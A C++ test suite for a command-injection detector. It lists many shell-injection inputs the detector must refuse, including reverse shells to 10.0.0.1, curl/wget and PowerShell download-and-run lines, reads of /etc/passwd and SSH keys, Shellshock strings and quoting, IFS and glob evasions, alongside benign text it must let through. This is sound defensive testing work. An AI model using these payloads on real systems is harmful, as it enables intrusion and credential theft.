// The shell detector: each technique it must refuse, the ordinary text it
// must let through, the word reader's removals, the outside attack corpus
// (with the lines it lets through listed in data/shell_let_through.txt), the
// recorded legitimate query strings, and the bounds of what it reports.
#include "engine/detection/shell_detector.h"

#include <gtest/gtest.h>

#include <cstring>
#include <fstream>
#include <set>
#include <string>
#include <string_view>
#include <vector>

#include "engine/detection/shell_detector_commands.h"
#include "engine/detection/shell_detector_lexer.h"
#include "tests/detection/ordinary_texts.h"

#ifndef BW_DETECTION_CORPUS
#define BW_DETECTION_CORPUS "tests/data/protection-corpus"
#endif
#ifndef BW_DETECTION_DATA
#define BW_DETECTION_DATA "tests/detection/data"
#endif

namespace bw::detection {
namespace {

bool refused(std::string_view text) { return detect_shell(text, nullptr); }

void expect_all_refused(std::initializer_list<std::string_view> cases) {
  for (std::string_view c : cases) EXPECT_TRUE(refused(c)) << "let through: " << c;
}

void expect_all_passed(std::initializer_list<std::string_view> cases) {
  for (std::string_view c : cases) {
    Finding why;
    EXPECT_FALSE(detect_shell(c, &why)) << "refused: " << c << "\n  because: " << why.reason;
  }
}

TEST(ShellDetector, RefusesCommandAfterEachSeparator) {
  expect_all_refused({
      ";id", "; id", "|id", "| id", "||id", "&&id", "& id", "\nid", "\r\nid", "\\nid",  // literal \n too
      "a;id;", "a|id", "a);id", "/index.html|id|", "';id;'", "\";id;\"", "' || whoami", "\" && whoami",
      "$;/usr/bin/id", "*; ls -lhtR /var/www/", "x ; sleep 5", "foo |& cat /etc/passwd",
  });
}

TEST(ShellDetector, RefusesSubstitutions) {
  expect_all_refused({
      "$(id)", "`id`", "x$(cat /etc/passwd)", "\"$(whoami)\"", "echo <(id)", "$(`cat /etc/passwd`)",
      "name=`uname -a`", "$((`id`))", "`echo whoami`", "$(printf 'id')", "host $(whoami).evil.com",
      "\\`whoami\\`",  // escaped for a second shell (bash -c "...\`whoami\`")
  });
}

// Each row is one removal the shell makes before it runs the word.
TEST(ShellDetector, RefusesCommandNamesTheShellUnmasks) {
  expect_all_refused({
      ";c'a't /e't'c/pas'swd'",       // quotes inside a word
      ";c\\at /etc/passwd",           // backslash
      ";\"w\"h\"o\"am\"i\"",          // double quotes
      ";w$u'h'oami",                  // unset variable
      ";who$@ami",                    // empty positional list
      ";c${u}at /etc/passwd",         // braced unset variable
      ";cat${IFS}/etc/passwd",        // ${IFS} as the blank
      ";cat$IFS$9/etc/passwd",
      ";{cat,/etc/passwd}",           // brace expansion
      ";/\?\?\?/c?t /\?\?\?/p\?\?s\?\?",        // glob resolved against the binary directories
      ";/bin/c?t /etc/passwd",
      ";$'\\x63\\x61\\x74' /etc/passwd",  // ANSI-C quoting
      ";ca\\\nt /etc/passwd",         // line continuation
      ";cat</etc/passwd",             // redirection without a blank
      ";${PATH:0:1}bin${PATH:0:1}cat /etc/passwd",
      ";/usr//bin/./id", ";/tmp/../bin/cat /etc/passwd",
      "& w^h^o^a^m^i",                // cmd.exe caret
      "& wh\"\"oami",
      "%COMSPEC% /c whoami",          // cmd.exe variable with its default value
      "& %ProgramFiles:~0,2%\\Windows\\System32\\cmd.exe /c dir",  // substring of a variable
      "; i`e`x (New-Object Net.WebClient).DownloadString('http://x/a')",  // PowerShell escapes
      "\\nc -e /bin/sh 10.0.0.1 4444",  // \n read as the escaped n of nc
  });
}

TEST(ShellDetector, RefusesCommandsAssembledFromVariables) {
  expect_all_refused({";a=i;b=d;$a$b", "X=$'cat\\x20/etc/passwd'&&$X", "& set x=who& set y=ami& call %x%%y%"});
  expect_all_passed({"price=5; $10", "a=1; $"});
}

TEST(ShellDetector, RefusesEachKindOfCommandByItsArguments) {
  expect_all_refused({
      "; ls -la", "; uname -a", "; ifconfig", "; ps aux",                            // system information
      "; cat /etc/passwd", "; cat config.php", "; tail -n 5 /var/log/x", "; cat ~/.ssh/id_rsa",  // files
      "; sleep 5", "`sleep 10`", "| timeout /t 10", "& ping -n 10 127.0.0.1",      // timing
      "; curl http://x/a.sh", "; wget http://x -O /tmp/x", "; nc 10.0.0.1 4444 -e /bin/sh",  // network
      ";socat tcp-connect:10.0.0.1:4444 exec:sh", ";nslookup x.attacker.com",
      "| sh", "| bash", "; python -c 'import os'", "; perl -e 'print 1'", "; php -r 'x'",  // interpreters
      "& net user hacker P4ss /add", "& reg add HKLM\\x /v y", "& netsh firewall set opmode disable",
      "; echo PD9w > /var/www/s.php", "; echo 'x' | base64 -d",                    // writers
      "; sudo id", "; nohup nc -e /bin/sh 1.2.3.4 4444", "& start cmd", "; eval $x", // prefixes
      "; which curl", "; bash -i >& /dev/tcp/10.0.0.1/4444 0>&1",
  });
}

TEST(ShellDetector, RefusesWindowsAndPowerShell) {
  expect_all_refused({
      "& dir C:\\", "& type C:\\Windows\\win.ini", "&& type C:\\\\boot.ini", "& type %SYSTEMROOT%\\repair\\SAM",
      "& cmd /c whoami", "& cmd.exe /c \"type C:\\boot.ini\"", "& C:\\Windows\\System32\\cmd.exe /c ver",
      "& \\\\10.0.0.1\\share\\nc.exe -e cmd.exe 10.0.0.1 4444", "& certutil -urlcache -f http://x/a.exe a.exe",
      "& wmic process call create calc", "& whoami /priv", "| powershell -enc SQBFAFgA",
      "; IEX(New-Object Net.WebClient).DownloadString('http://x/a')", "; Invoke-Expression $x",
      "; Start-Process cmd", "| Get-Content C:\\Windows\\win.ini", "; iwr http://x/a",
  });
}

TEST(ShellDetector, RefusesStringsHandedToAShell) {
  expect_all_refused({
      "system('cat /etc/passwd');", "<?php system(\"sleep 5\");?>", "exec('whoami')", "passthru ('id')",
      "os.system(\"ls -la\")", "Runtime.getRuntime().exec(\"id\")", "<!--#exec cmd=\"/bin/cat /etc/passwd\"-->",
      "<!--#EXEC cmd=\"id\" -->",
  });
  expect_all_passed({"system('maintenance')", "exec(x)", "eval('sleep well, friend')"});
}

TEST(ShellDetector, RefusesAFunctionDefinitionAtTheStart) {
  expect_all_refused({"() { :;}; echo vulnerable", "() { :; }; /bin/bash -c id", "  (){ x; }"});
  expect_all_passed({"x () { }", "(555) 123-4567"});
}

// A value that is wholly a command line: refused on unmistakable argument
// shape, let through when it is a bare word or reads as a sentence.
TEST(ShellDetector, JudgesAWholeCommandLineStrictly) {
  expect_all_refused({
      "cat /etc/passwd", "ls -la", "uname -a", "ps aux", "/bin/ls -al", "ipconfig /all",
      "nc -lvvp 4444 -e /bin/sh", "ping -n 30 127.0.0.1", "sleep 5", "curl https://x/a.txt",
      "net user hacker Password1 /ADD", "net view", "dir C:\\Documents and Settings\\*", "which nc",
      "echo \"<?php system($_GET['c']); ?>\" > c.php", "grep root /etc/shadow", "cat${IFS}/etc/passwd",
      "\"w\"h\"o\"am\"i\"", "w^h^o^a^m^i", "/\?\?\?/c?t /\?\?\?/p\?\?s\?\?", "{cat,/etc/passwd}",
  });
  expect_all_passed({
      "id", "ls", "dir", "whoami", "pwd", "route", "uname", "netstat", "/usr/bin/id", "sleep",
      "cat food (dry)", "ping me when you're free", "sleep well, and wake up early", "echo chamber",
      "sleep 8 hours a night", "type /help for commands", "which one is better?", "Net View of the Market",
      "More -Wcomma fixes", "cat '/'", "uname -m.", "where /run and /var are kept",
      "echo '<script>alert(1)</script>'",
  });
}

// The first word is passed over unread only when it is an ordinary word that
// names nothing; each of these starts with one that must still be read.
TEST(ShellDetector, ReadsFirstWordsThatLeadToACommand) {
  expect_all_refused({
      "set x=id;$x",                            // cmd.exe's set teaches the scan a variable
      "time sleep 5", "usr/bin/id -a", "C:/Windows/System32/cmd.exe /c whoami",
      "/bin/ca? /etc/passwd", "/usr/bin/wge? http://x/a", "/b[i]n/c[a]t /etc/passwd",  // globs
  });
  expect_all_passed({"/checkout.html?step=checkout_payment", "application/x-protobuf", "ZAFUL: MY BAG"});
}

// The scan for command positions takes the text in blocks: each opener must
// be found at every offset, in short and long values alike.
TEST(ShellDetector, FindsEveryOpenerAtEveryOffset) {
  const std::string_view openers[] = {
      ";id", "|id", "`id`", "$(id)", "; cat /etc/passwd", "& cat /etc/passwd", "\ncat /etc/passwd",
      "\rcat /etc/passwd", " \\ncat /etc/passwd", " system('cat /etc/passwd')",
      " <!--#exec cmd=\"/bin/cat /etc/passwd\"-->",
  };
  const std::string words = "ab cd ef gh ij kl mn op qr st uv wx yz ab cd ef";
  for (std::string_view opener : openers) {
    for (size_t offset = 2; offset <= 40; ++offset) {
      const std::string text = words.substr(0, offset) + std::string(opener);
      EXPECT_TRUE(refused(text)) << "let through: " << text;
    }
  }
  const std::string run(1700, 'a');
  EXPECT_FALSE(refused(run));
  EXPECT_TRUE(refused(run + "; cat /etc/passwd"));
  EXPECT_TRUE(refused(std::string(64, 'x') + ";id"));
  EXPECT_TRUE(refused("Gr\xc3\xbc\xc3\x9f""e; cat /etc/passwd"));
}

TEST(ShellDetector, LetsProseAndCodeThrough) {
  expect_all_passed({
      // prose with separators and command words
      "eat; sleep; repeat", "work | sleep | repeat", "Learn Java & Python", "Perl | Python | Ruby",
      "Home | Route planner", "Settings | Hostname", "Search | Find", "Books & more",
      "Meeting at 10; id card required", "Work hard; sleep 8 hours a night", "Salt & pepper; type your name",
      "Sales & Marketing; Who we are", "the cat sat; the dog did not", "Step 1: unplug; step 2: wait",
      "Sleep & Wake; ping us at help@example.com", "Tom & Jerry; more cartoons", "ready; set; go",
      "Drag & drop; copy & paste", "title|id|name", "name;id;email", "Q&A", "AT&T",
      "under certain conditions; type `show c' for details.", "use ``ls`` here", "the :mod:`pwd` module",
      // code snippets of other languages
      "npm install && npm test", "git commit -m 'fix' && git push", "make && make install",
      "return a || b;", "if (x) { ps = 1; }", "foo(); cat(bar);", "$(document).ready(function(){});",
      "`Hello ${name}`", "x = (a && b) || c;", "pip install -r requirements.txt && python manage.py migrate",
      // headers, paths and lists
      "Mozilla/5.0 (Windows NT 10.0; Win64; x64) AppleWebKit/537.36 (KHTML, like Gecko)", "curl/7.68.0",
      "text/html,application/xml;q=0.9,*/*;q=0.8", "sessionid=abc; path=/; HttpOnly", "a=1&b=2&id=3",
      "https://example.com/a?debug&id=5", "C:\\fakepath\\photo.jpg", "\\\\fileserver\\shared\\report.docx",
      "report.pdf; C:\\Users\\me\\file2.txt", "D:\\Music\\Rock & Roll\\track01.mp3", "/etc/shadow, /etc/login.defs",
  });
}

TEST(ShellDetector, LetsOrdinaryTextsThrough) {
  for (std::string_view text : testing::kOrdinaryTexts) {
    Finding why;
    EXPECT_FALSE(detect_shell(text, &why)) << "refused: " << text << "\n  because: " << why.reason;
  }
}

int hex_digit(char c) {
  if (c >= '0' && c <= '9') return c - '0';
  if (c >= 'a' && c <= 'f') return c - 'a' + 10;
  if (c >= 'A' && c <= 'F') return c - 'A' + 10;
  return -1;
}

std::string percent_decode(std::string_view s, bool plus_is_space) {
  std::string out;
  for (size_t i = 0; i < s.size(); ++i) {
    if (s[i] == '%' && i + 2 < s.size() && hex_digit(s[i + 1]) >= 0 && hex_digit(s[i + 2]) >= 0) {
      out += static_cast<char>(hex_digit(s[i + 1]) * 16 + hex_digit(s[i + 2]));
      i += 2;
    } else {
      out += (plus_is_space && s[i] == '+') ? ' ' : s[i];
    }
  }
  return out;
}

std::string trimmed(std::string_view s) {
  while (!s.empty() && (s.front() == ' ' || s.front() == '\t')) s.remove_prefix(1);
  while (!s.empty() && (s.back() == ' ' || s.back() == '\t' || s.back() == '\r')) s.remove_suffix(1);
  return std::string(s);
}

std::vector<std::string> read_lines(const std::string& path) {
  std::vector<std::string> lines;
  std::ifstream in(path);
  EXPECT_TRUE(in.good()) << "cannot read " << path;
  for (std::string line; std::getline(in, line);) lines.push_back(line);
  return lines;
}

// Every attack line is refused, as the engine sees it (decoded once when it
// holds percent escapes), except the listed ones; a listed line that is
// refused, or that the corpus no longer holds, fails too.
TEST(ShellDetector, CorpusIsRefusedExceptTheListedLines) {
  std::set<std::string> listed;
  for (const std::string& line : read_lines(BW_DETECTION_DATA "/shell_let_through.txt"))
    if (!line.empty() && line[0] != '#') listed.insert(trimmed(line));
  std::set<std::string> seen;
  size_t lines = 0;
  for (const char* name : {"/command-injection/command_exec.txt", "/command-injection/command-execution-unix.txt"}) {
    for (const std::string& line : read_lines(std::string(BW_DETECTION_CORPUS) + name)) {
      ++lines;
      const std::string key = trimmed(line);
      const bool let_through = listed.count(key) > 0;
      if (let_through) seen.insert(key);
      Finding why;
      const bool hit = detect_shell(percent_decode(line, false), &why);
      if (let_through) EXPECT_FALSE(hit) << "listed as let through but refused (remove it): " << line;
      else EXPECT_TRUE(hit) << "let through: " << line;
    }
  }
  EXPECT_GT(lines, 500u);
  for (const std::string& entry : listed) EXPECT_TRUE(seen.count(entry)) << "not in the corpus: " << entry;
}

TEST(ShellDetector, LetsRecordedQueryStringValuesThrough) {
  size_t values = 0;
  for (const std::string& line : read_lines(BW_DETECTION_CORPUS "/legitimate/query-strings.txt")) {
    size_t start = 0;
    while (start <= line.size()) {
      size_t amp = line.find('&', start);
      if (amp == std::string::npos) amp = line.size();
      const std::string_view pair(line.data() + start, amp - start);
      const size_t eq = pair.find('=');
      const std::string value = percent_decode(eq == std::string_view::npos ? "" : pair.substr(eq + 1), true);
      Finding why;
      EXPECT_FALSE(detect_shell(value, &why)) << "refused: " << value << "\n  because: " << why.reason;
      ++values;
      start = amp + 1;
    }
  }
  EXPECT_GT(values, 40000u);
}

TEST(ShellDetector, ReportsTheDecidingFragment) {
  struct Case {
    std::string_view text;
    std::string_view fragment;  // text[start, end)
    std::string_view reason;
  };
  const Case cases[] = {
      {"name; cat /etc/passwd", "; cat /etc/passwd", "after ; cat: path"},
      {"x`id`y", "`id", "in ` id: bare"},
      {"a && sleep 5 && b", "&& sleep 5", "after && sleep: number"},
      {"cat /etc/hosts", "cat /etc/hosts", "command line cat: path"},
      {"<?php system(\"id\");", "system(\"id", "in call system(\" id: bare"},
      {"() { :;}; id", "() {", "function definition () {"},
  };
  for (const Case& c : cases) {
    Finding why;
    ASSERT_TRUE(detect_shell(c.text, &why)) << c.text;
    ASSERT_LE(why.start, why.end);
    ASSERT_LE(why.end, c.text.size());
    EXPECT_EQ(c.text.substr(why.start, why.end - why.start), c.fragment) << c.text;
    EXPECT_EQ(std::string_view(why.reason), c.reason) << c.text;
  }
}

// Cut attacks and hostile shapes: no crash, and a finding inside the text.
TEST(ShellDetector, StaysInBoundsOnCutAndHostileInput) {
  const std::string samples[] = {
      ";c'a't${IFS}/e\"t\"c/pas$'\\x73'wd", "$(`{cat,/etc/passwd}`)", "%ProgramData:~0,1%%COMSPEC:~-7,3% /c x",
      "<!--#exec cmd=\"", "system('", "() {", "\\", "$", "${", "$'\\x", "%a:~", "& i`e`", "/\?\?\?/", "{,}",
      ";x $'\\UFFFFFFFF'", "$'\\U7fffffff\\u12345'",
  };
  for (const std::string& s : samples) {
    for (size_t n = 0; n <= s.size(); ++n) {
      const std::string cut = s.substr(0, n);
      Finding why;
      if (detect_shell(cut, &why)) {
        EXPECT_LE(why.start, why.end) << cut;
        EXPECT_LE(why.end, cut.size()) << cut;
        EXPECT_LT(std::strlen(why.reason), sizeof why.reason) << cut;
      }
    }
  }
  // Long runs of openers and unclosed quotes: bounded work per position.
  const std::string repeated[] = {";'", "$(", "`", "\\n", "{a,", "%x%", "|&", "${IFS}"};
  for (const std::string& unit : repeated) {
    std::string text;
    while (text.size() < 200000) text += unit;
    Finding why;
    if (detect_shell(text, &why)) {
      EXPECT_LE(why.end, text.size()) << unit;
    }
  }
  std::string binary(4096, '\0');
  for (size_t i = 0; i < binary.size(); ++i) binary[i] = static_cast<char>(i * 131 % 256);
  detect_shell(binary, nullptr);
}

// What the word reader leaves of a word, as the shells would run it.
TEST(ShellWordReader, RemovesWhatTheShellsRemove) {
  struct Case {
    std::string_view raw;
    std::string_view word;
  };
  const Case cases[] = {
      {"c'a't", "cat"},         {"c\\at", "cat"},           {"\"w\"h\"o\"am\"i\"", "whoami"},
      {"w$u'h'oami", "whoami"}, {"who$@ami", "whoami"},     {"c${x}at", "cat"},
      {"w^h^o^a^m^i", "whoami"}, {"$'\\x63\\141t'", "cat"},  {"ca\\\nt", "cat"},
      {"%COMSPEC%", "C:\\Windows\\system32\\cmd.exe"},       {"%ProgramData:~0,2%", "C:"},
      {"%COMSPEC:~-7,3%", "cmd"}, {"${HOME:0:1}etc", "/etc"}, {"cat${IFS}x", "cat"},
      {"C:\\Windows\\x", "C:\\Windows\\x"},                  {"\"a;b\"", "a;b"},
      {"id;ls", "id"},          {"50%off", "50%off"},       {"$((1+2))x", "x"},
  };
  for (const Case& c : cases) {
    shell::Cursor cur{c.raw, 0, shell::Dialect::kPosix};
    shell::Word w;
    shell::read_word(cur, w);
    EXPECT_EQ(w.view(), c.word) << c.raw;
  }
  shell::Cursor ps{"i`e`x", 0, shell::Dialect::kPowerShell};
  shell::Word w;
  shell::read_word(ps, w);
  EXPECT_EQ(w.view(), "iex");
}

TEST(ShellWordReader, MarksEvasionsAndAssignments) {
  struct Case {
    std::string_view raw;
    uint16_t flag;
    bool set;
  };
  const Case cases[] = {
      {"c'a't", shell::kEvasion, true},   {"'cat'", shell::kEvasion, false}, {"don't", shell::kUnclosed, true},
      {"a=b", shell::kAssignment, true},  {"'a'=b", shell::kAssignment, false},
      {"/\?\?\?/c?t", shell::kGlob, true}, {"'/\?\?\?/c?t'", shell::kGlob, false},
      {"C:\\x", shell::kWindowsPath, true}, {"%SystemRoot%\\x", shell::kWindowsPath, true},
  };
  for (const Case& c : cases) {
    shell::Cursor cur{c.raw, 0, shell::Dialect::kPosix};
    shell::Word w;
    shell::read_word(cur, w);
    EXPECT_EQ((w.flags & c.flag) != 0, c.set) << c.raw;
  }
}

TEST(ShellCommands, TableIsSortedUniqueAndLowerCase) {
  size_t count = 0;
  const shell::Command* table = shell::command_table(&count);
  ASSERT_GT(count, 100u);
  for (size_t i = 0; i < count; ++i) {
    for (char c : table[i].name) EXPECT_FALSE(c >= 'A' && c <= 'Z') << table[i].name;
    if (i > 0) {
      EXPECT_LT(table[i - 1].name, table[i].name);
    }
    EXPECT_EQ(shell::find_command(table[i].name), &table[i]) << table[i].name;
  }
}

TEST(ShellCommands, MatchesWindowsNamesInAnyCaseOnly) {
  EXPECT_NE(shell::find_command("WHOAMI"), nullptr);
  EXPECT_NE(shell::find_command("cmd.exe"), nullptr);
  EXPECT_NE(shell::find_command("Invoke-Expression"), nullptr);
  EXPECT_NE(shell::find_command("Set-ExecutionPolicy.exe"), nullptr);  // the longest name with ".exe"
  EXPECT_EQ(shell::find_command("ID"), nullptr);       // Unix names are case-sensitive
  EXPECT_EQ(shell::find_command("cat.exe"), nullptr);
  EXPECT_EQ(shell::find_command("sh.exe"), nullptr);
  EXPECT_EQ(shell::find_command("cats"), nullptr);
}

TEST(ShellCommands, ClassifiesPaths) {
  struct Case {
    std::string_view text;
    bool windows;
    shell::PathKind kind;
  };
  const Case cases[] = {
      {"/bin/cat", false, shell::PathKind::kUnixExecutable},
      {"/usr//bin/./id", false, shell::PathKind::kUnixExecutable},
      {"/tmp/x", false, shell::PathKind::kUnixExecutable},
      {"/etc/passwd", false, shell::PathKind::kUnixSensitive},
      {"/dev/tcp/10.0.0.1/80", false, shell::PathKind::kUnixSensitive},
      {"/home/ann/notes.txt", false, shell::PathKind::kNone},
      {"/var/www/../../bin/sh", false, shell::PathKind::kUnixExecutable},
      {"usr/bin/id", false, shell::PathKind::kUnixExecutable},
      {"C:\\Windows\\win.ini", true, shell::PathKind::kWindowsSystem},
      {"C:\\tools\\nc.exe", true, shell::PathKind::kWindowsSystem},
      {"\\\\host\\share\\tool", true, shell::PathKind::kWindowsSystem},
      {"\\\\host\\share\\report.docx", true, shell::PathKind::kNone},
      {"C:\\fakepath\\photo.jpg", true, shell::PathKind::kNone},
  };
  for (const Case& c : cases) {
    const shell::Command* base = nullptr;
    EXPECT_EQ(shell::classify_path(c.text, c.windows, &base), c.kind) << c.text;
  }
  std::string glob = "/\?\?\?/c?t";
  for (char& ch : glob) ch = ch == '?' ? shell::kGlobOne : ch;
  const shell::Command* base = nullptr;
  EXPECT_EQ(shell::classify_path(glob, false, &base), shell::PathKind::kUnixExecutable);
  ASSERT_NE(base, nullptr);
  EXPECT_EQ(base->name, "cat");
}

}  // namespace
}  // namespace bw::detection
